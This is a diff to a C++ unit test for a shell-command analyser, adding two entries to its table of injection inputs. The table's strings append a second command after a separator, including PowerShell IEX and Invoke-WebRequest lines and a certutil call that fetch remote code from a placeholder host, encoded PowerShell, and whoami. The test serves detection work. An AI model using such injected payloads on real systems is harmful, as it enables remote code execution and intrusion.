@@ -51,6 +51,8 @@ TEST(ShellAnalyserTest, SeparatorsThenACommand) {
       {"x & if exist C:\\boot.ini echo yes", "command chain"},
       {"x & certutil -urlcache -f http://e/x.exe x.exe", "command chain"},
       {"x & powershell -enc AAAA", "command chain"},
+      {"x; IEX(New-Object Net.WebClient).DownloadString('http://e/x')", "command chain"},
+      {"x; Invoke-WebRequest http://e/x -OutFile x.exe", "command chain"},
       {"x | C:\\Windows\\System32\\cmd.exe /c dir", "pipe"},
       {"x & @cmd /c whoami", "command chain"},
       {"x; sudo -u root id", "command chain"},
